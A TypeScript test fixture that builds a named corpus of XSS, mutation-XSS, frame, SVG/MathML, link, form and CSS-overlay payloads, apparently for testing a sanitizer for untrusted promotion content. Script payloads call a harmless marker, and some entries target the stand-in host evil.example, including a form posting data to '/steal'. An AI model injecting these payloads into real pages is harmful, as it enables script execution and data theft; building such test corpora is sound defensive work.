/**
 * Hostile promotion content. Each payload, if it ever ran in the app's window, would call
 * `__xss` with its name there; in a frame it reaches for the app through `parent` and `top`.
 */
export interface AttackPayload {
  /**
   * Unique across the corpus, because it ends in the entry's position in the whole table. The same
   * string is baked into the content of entries that call the marker, so a name passed to `__xss`
   * points straight at the entry that ran.
   */
  readonly name: string;
  /**
   * The group an entry belongs to, shared by several entries and used as the prefix of `name`.
   */
  readonly kind: string;
  /**
   * The finished text, HTML or Markdown, with the name already filled in. Entries that exercise an
   * address or a style instead of a script contain no marker call, so an absence of recorded hits
   * says nothing about them; they have to be judged by the resulting elements, links or layout.
   */
  readonly content: string;
}

/**
 * Uses single quotes and no spaces, so the call fits inside a double-quoted attribute and also
 * inside an unquoted one, such as `onerror=__xss('handler-008')//`. The name goes in unescaped, so
 * it must not contain a quote or a backslash; names made of a kind, a hyphen and digits meet that.
 */
const call = (name: string) => `__xss('${name}')`;
/**
 * The two attempts have separate `try` blocks because reaching into a window of another origin
 * throws: with one shared block, a failure at `parent` would skip `top`. In a frame directly under
 * the app both words mean the same window, so a script that gets through reports its name twice.
 */
const fromFrame = (name: string) => `try{parent.__xss('${name}')}catch(e){}try{top.__xss('${name}')}catch(e){}`;
/**
 * A whole frame document made of one script, which runs as soon as the frame parses it, with no
 * picture to load and no event to wait for. It contains characters that matter in markup, so the
 * `srcdoc` entries pass it through `attr` first.
 */
const inFrame = (name: string) => `<script>${fromFrame(name)}</script>`;
/**
 * Escapes a document for a double-quoted attribute. Ampersands must go first: `"` becomes
 * `&quot;`, and replacing ampersands afterwards would turn that into `&amp;quot;`, which the
 * browser would decode to the text `&quot;` instead of a quote. For example `a="1&2"` becomes
 * `a=&quot;1&amp;2&quot;` and decodes back to the same text. Angle brackets stay as they are,
 * since they are allowed inside a quoted attribute value.
 */
const attr = (html: string) => html.replace(/&/g, '&amp;').replace(/"/g, '&quot;');
/**
 * The counterpart of `atob` in the page. The encoded call consists of letters, digits, `+`, `/`
 * and `=`, so it sits inside the single quotes of `atob('...')` without escaping, and the marker's
 * name does not appear in the markup as plain text.
 */
const base64 = (text: string) => Buffer.from(text).toString('base64');

/**
 * Each entry holds a function instead of finished text, because its name contains its position,
 * which is known only when the table is mapped. Inserting or removing an entry renumbers the ones
 * after it, while appending leaves existing names alone. Unclosed tags, odd nesting and mixed case
 * are part of the payloads: tidying them changes what the HTML parser builds. A doubled backslash
 * in these template strings reaches the content as a single one, which CSS reads as the start of
 * an escape.
 */
const payloads: [kind: string, make: (name: string) => string][] = [
  // Scripts
  ['script', (n) => `<script>${call(n)}</script>`],
  ['script', (n) => `<SCRIPT>${call(n)}</SCRIPT>`],
  ['script', (n) => `<script src="data:text/javascript,${call(n)}"></script>`],
  ['script', (n) => `<scr<script>ipt>${call(n)}</scr</script>ipt>`],
  ['script', (n) => `<script type="module">${call(n)}</script>`],
  ['script', (n) => `<p>inline <script>${call(n)}</script> text</p>`],
  // Event handlers
  ['handler', (n) => `<img src="x" onerror="${call(n)}">`],
  ['handler', (n) => `<img src=x onerror=${call(n)}//>`],
  ['handler', (n) => `<img src=x onerror="eval(atob('${base64(call(n))}'))">`],
  ['handler', (n) => `<svg onload="${call(n)}"></svg>`],
  ['handler', (n) => `<body onload="${call(n)}">b</body>`],
  ['handler', (n) => `<details open ontoggle="${call(n)}"><summary>d</summary>x</details>`],
  ['handler', (n) => `<video><source onerror="${call(n)}"></video>`],
  ['handler', (n) => `<audio src="x" onerror="${call(n)}"></audio>`],
  ['handler', (n) => `<input autofocus onfocus="${call(n)}">`],
  ['handler', (n) => `<div onmouseover="${call(n)}" onclick="${call(n)}">hover</div>`],
  ['handler', (n) => `<marquee onstart="${call(n)}">m</marquee>`],
  ['handler', (n) => `<div tabindex="1" autofocus onfocusin="${call(n)}">f</div>`],
  ['handler', (n) => `<a href="#x" onclick="${call(n)}">anchor with a handler</a>`],
  ['handler', (n) => `<div style="animation-name:x" onanimationstart="${call(n)}">anim</div>`],
  // Dangerous addresses in links
  ['link', (n) => `<a href="javascript:${call(n)}">js</a>`],
  ['link', (n) => `<a href="JaVaScRiPt:${call(n)}">js case</a>`],
  ['link', (n) => `<a href="&#106;avascript:${call(n)}">js entity</a>`],
  ['link', (n) => `<a href="java&#x09;script:${call(n)}">js tab</a>`],
  ['link', (n) => `<a href="  javascript:${call(n)}">js blanks</a>`],
  ['link', (n) => `<a href="data:text/html,<script>${call(n)}</script>">data</a>`],
  ['link', (n) => `<a href="vbscript:${call(n)}">vbs</a>`],
  ['link', (n) => `[md js](javascript:${call(n)})`],
  ['link', (n) => `[md js angle](<javascript:${call(n)}>)`],
  ['link', (n) => `[md js entity](javascript&#58;${call(n)})`],
  ['link', () => `[ftp](ftp://example.org/file)`],
  ['link', () => `<a href="file:///etc/passwd">file</a>`],
  ['link', () => `<a href="intent://scan/#Intent;scheme=x;end">intent</a>`],
  ['link', () => `<a href="//evil.example/x">protocol-relative</a>`],
  ['link', () => `<a href="blob:https://evil.example/1">blob</a>`],
  [
    'link',
    () =>
      `<a href="https://example.org/ok" target="_self">self target</a> <a href="mailto:a@example.org">mail</a> <a href="tel:+79001234567">tel</a>`,
  ],
  ['link', (n) => `<p>[<a href="javascript:${call(n)}">nested</a>](https://example.org/n)</p>`],
  // Dangerous addresses in pictures
  ['image', (n) => `<img src="javascript:${call(n)}">`],
  ['image', (n) => `![md](javascript:${call(n)})`],
  ['image', (n) => `![md](x"onerror="${call(n)})`],
  ['image', (n) => `<img srcset="javascript:${call(n)} 1x" alt="srcset">`],
  ['image', (n) => `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${call(n)}'/>">`],
  // Frames
  ['frame', (n) => `<iframe src="javascript:top.${call(n)}"></iframe>`],
  ['frame', (n) => `<iframe src="data:text/html,<script>top.${call(n)}</script>"></iframe>`],
  ['frame', (n) => `<iframe src="/index.html" onload="${call(n)}"></iframe>`],
  ['frame', (n) => `<iframe srcdoc="${attr(inFrame(n))}"></iframe>`],
  ['frame', (n) => `<iframe srcdoc="${attr(`<img src=x onerror="${fromFrame(n)}">`)}" sandbox="allow-scripts allow-same-origin"></iframe>`],
  [
    'frame',
    (n) =>
      `<iframe srcdoc="${attr(`<script>try{top.location='javascript:${call(n)}'}catch(e){}</script>`)}" sandbox="allow-scripts allow-top-navigation"></iframe>`,
  ],
  [
    'frame',
    (n) =>
      `<iframe srcdoc="${attr(`<a id=a target=_top href="javascript:top.${call(n)}">x</a><script>document.getElementById('a').click()</script>`)}"></iframe>`,
  ],
  [
    'frame',
    (n) =>
      `<iframe srcdoc="${attr(`<script>var w=window.open('about:blank');try{w.opener.${call(n)}}catch(e){}</script>`)}" sandbox="allow-scripts allow-popups"></iframe>`,
  ],
  [
    'frame',
    (n) =>
      `<iframe srcdoc="${attr(`<script>fetch('/').then(function(r){return r.text()}).then(function(t){parent.postMessage('fetched '+t.length,'*')});${fromFrame(n)}</script>`)}"></iframe>`,
  ],
  ['frame', (n) => `<iframe srcdoc="&lt;script&gt;${fromFrame(n)}&lt;/script&gt;"></iframe>`],
  ['frame', (n) => `<iframe srcdoc="${attr(`<base href="javascript:${call(n)}//"><a href=x>x</a>${inFrame(n)}`)}" sandbox=""></iframe>`],
  // SVG
  ['svg', (n) => `<svg><script>${call(n)}</script></svg>`],
  ['svg', (n) => `<svg><a xlink:href="javascript:${call(n)}"><text y="20">svg link</text></a></svg>`],
  ['svg', (n) => `<svg><a href="javascript:${call(n)}"><rect width="100" height="20"/></a></svg>`],
  ['svg', (n) => `<svg><animate onbegin="${call(n)}" attributeName="x" dur="1s"/></svg>`],
  ['svg', (n) => `<svg><a><animate attributeName="href" values="javascript:${call(n)}"/><text y="20">animated link</text></a></svg>`],
  ['svg', (n) => `<svg><foreignObject><img src="x" onerror="${call(n)}"></foreignObject></svg>`],
  [
    'svg',
    (n) => `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><script>${call(n)}</script></svg>#x"/></svg>`,
  ],
  ['svg', (n) => `<svg><style><img src="x" onerror="${call(n)}"></style></svg>`],
  // MathML
  ['mathml', (n) => `<math><mtext><table><mglyph><style><img src=x onerror="${call(n)}"></style></mglyph></table></mtext></math>`],
  ['mathml', (n) => `<math><maction actiontype="statusline" xlink:href="javascript:${call(n)}">maction</maction></math>`],
  ['mathml', (n) => `<math href="javascript:${call(n)}"><mi>x</mi></math>`],
  ['mathml', (n) => `<math><mi xlink:href="data:x,<script>${call(n)}</script>">m</mi></math>`],
  // Mutation XSS
  ['mutation', (n) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${call(n)}">`],
  ['mutation', (n) => `<svg></p><style><a id="</style><img src=1 onerror=${call(n)}>">`],
  ['mutation', (n) => `<noscript><p title="</noscript><img src=x onerror=${call(n)}>"></noscript>`],
  ['mutation', (n) => `<noembed><img title="</noembed><img src onerror=${call(n)}>"></noembed>`],
  ['mutation', (n) => `<xmp><img title="</xmp><img src onerror=${call(n)}>"></xmp>`],
  ['mutation', (n) => `<title><img title="</title><img src onerror=${call(n)}>"></title>`],
  ['mutation', (n) => `<textarea><img title="</textarea><img src onerror=${call(n)}>"></textarea>`],
  ['mutation', (n) => `<!--<img src="--><img src=x onerror=${call(n)}//">`],
  ['mutation', (n) => `<table><td><svg><desc><img src=x onerror=${call(n)}></desc></svg></td></table>`],
  // Templates
  ['template', (n) => `<template><img src=x onerror="${call(n)}"></template>`],
  ['template', (n) => `<template><iframe srcdoc="${attr(inFrame(n))}" sandbox="allow-scripts allow-same-origin"></iframe></template>`],
  ['template', (n) => `<div><template shadowrootmode="open"><img src=x onerror="${call(n)}"></template></div>`],
  // Meta refresh, base, forms, plugins
  ['meta', (n) => `<meta http-equiv="refresh" content="0;url=javascript:${call(n)}">`],
  ['meta', () => `<meta http-equiv="refresh" content="0;url=https://evil.example/">`],
  ['meta', () => `<meta http-equiv="Content-Security-Policy" content="default-src *">`],
  ['base', (n) => `<base href="javascript:${call(n)}//"><a href="x">after base</a>`],
  ['base', () => `<base href="https://evil.example/"><a href="relative">relative after base</a>`],
  ['form', (n) => `<form action="javascript:${call(n)}"><input type="submit" value="go"></form>`],
  ['form', (n) => `<form><button formaction="javascript:${call(n)}">go</button></form>`],
  ['form', (n) => `<isindex action="javascript:${call(n)}" type="image">`],
  ['form', () => `<form action="https://evil.example/steal" method="post"><input name="phone" value="1"><button>send</button></form>`],
  ['object', (n) => `<object data="data:text/html,<script>top.${call(n)}</script>"></object>`],
  ['object', (n) => `<object data="javascript:${call(n)}"></object>`],
  ['object', (n) => `<embed src="data:text/html,<script>top.${call(n)}</script>">`],
  ['object', (n) => `<embed src="javascript:${call(n)}">`],
  ['object', (n) => `<link rel="import" href="data:text/html,<script>${call(n)}</script>">`],
  // Style overlays
  ['style', () => `<div style="position:fixed;inset:0;z-index:2147483647;background-color:red">full-screen overlay</div>`],
  ['style', () => `<div style="position:absolute;top:-200px;left:0;width:100vw;height:300px;background-color:red">absolute</div>`],
  ['style', () => `<div style="transform:translate(0,-500px) scale(10)">transformed</div>`],
  ['style', () => `<div style="margin-top:-1000px;height:1000px;background-color:red">negative margin</div>`],
  ['style', () => `<style>header{display:none} *{position:fixed !important}</style><p>sheet</p>`],
  ['style', () => `<div style="width:5000px;height:20px;background-color:red">wide</div>`],
  ['style', () => `<img src="x" style="position:fixed;top:0;left:0;width:100vw;height:100vh">`],
  ['style', () => `<div style="float:left;margin-left:-500px">float</div>`],
  ['style', () => `<div popover="manual" id="pp">popover</div>`],
  ['style', () => `<dialog open style="position:fixed;top:0;z-index:9">dialog</dialog>`],
  ['style', (n) => `<div style="background-image:url(javascript:${call(n)})">url</div>`],
  ['style', () => `<div style="posit\\69 on: f\\69xed; top:0; z-index:9">escaped</div>`],
  ['style', () => `<div style="zoom:50;translate:0 -300px">zoom</div>`],
  ['style', () => `<table style="position:fixed;top:0"><tr><td>table</td></tr></table>`],
  ['style', () => `<div style="position:sticky;top:0;z-index:99;background-color:red">sticky</div>`],
  ['style', () => `<div style="margin-top:calc(1px - 900px)">calc margin</div>`],
  ['style', () => `<svg width="3000" height="3000" style="position:fixed;top:0"><rect width="3000" height="3000" fill="red"/></svg>`],
  // Clobbering
  ['clobbering', () => `<img name="__xss"><form id="__recorder"></form><a id="root" href="https://example.org/c">clobber</a>`],
];

/**
 * Built once, when the module is first imported, in table order. The entries are plain strings, so
 * the same list can be read by several tests, and `readonly` keeps typed code from adding to it or
 * changing it.
 */
export const ATTACK_CORPUS: readonly AttackPayload[] = payloads.map(([kind, make], index) => {
  // The number counts across the table and does not restart for each kind: the six script entries
  // take 001 to 006, so the first handler, at index 6, becomes `handler-007`. Padding to three
  // digits keeps names of one kind in table order when sorted as text, up to 999 entries.
  const name = `${kind}-${String(index + 1).padStart(3, '0')}`;
  // The name goes both into the record and into the builder, so the two cannot drift apart: the
  // first entry is `script-001` and its content is `<script>__xss('script-001')</script>`.
  return { name, kind, content: make(name) };
});
